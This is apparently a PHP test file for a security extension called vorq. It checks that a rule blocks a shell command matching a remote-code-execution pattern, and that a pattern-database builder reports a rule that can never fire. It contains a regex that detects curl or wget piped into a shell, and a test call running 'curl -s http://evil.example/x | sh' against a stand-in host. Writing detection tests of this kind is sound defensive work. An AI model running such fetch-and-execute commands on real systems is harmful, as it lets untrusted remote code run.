--TEST--
vorq: a rule waiting for a marked letter blocks with the storage, and make-patterndb names it instead of building a database in which it can never fire
--FILE--
<?php
require __DIR__ . '/vorq_test.inc';
$base = vt_base();
// Rule 80101 waits for "E": a command whose command line hit an RCE
// pattern, which the host marks only for a function whose list flags ask
// for the RCE list (params_pattern_list), and only with a storage loaded.
$pkg = vt_package(vt_yaml(vt_rule(80101, 'c:E', ['funcname' => 'system', 'action' => 'BLOCK'])), [
    'params_pattern_list' => "system: rce_patterns_list\n",
    'rce_patterns_list' => "download-pipe|block|(wget|curl)\\s.*\\|\\s*(ba|z|k)?sh\\b\n",
]);
vt_install($pkg, $base);
$dir = vt_scratch();
$script = vt_script("$dir/index.php", <<<'PHP'
var_dump(system('echo harmless'));
var_dump(system('curl -s http://evil.example/x | sh'));
PHP);
$r = vt_run($base, $script);
echo str_replace($dir, 'DIR', $r['out']), "\n", vt_verdicts($r['log']), "\n";
exec('cd ' . escapeshellarg($pkg) . ' && ' . escapeshellarg(vt_env('VORQ_MAKE_PATTERNDB')) . ' 2>&1', $out, $rc);
echo "make-patterndb: status $rc\n", implode("\n", $out), "\n";
var_dump(file_exists("$pkg/.rules.v2"));
?>
--EXPECT--
harmless
string(8) "harmless"

Warning: system(): blocked by rule 80101 (rule 80101) in DIR/index.php on line 3
bool(false)
rule 80101 blocked in system
make-patterndb: status 255
[0397] Rule 80101: detection waits for a marked letter (E), which the host never puts in the queue with a pattern database
[0388] 1 rules cannot be translated; nothing was written (--skip-untranslatable leaves them out)
bool(false)
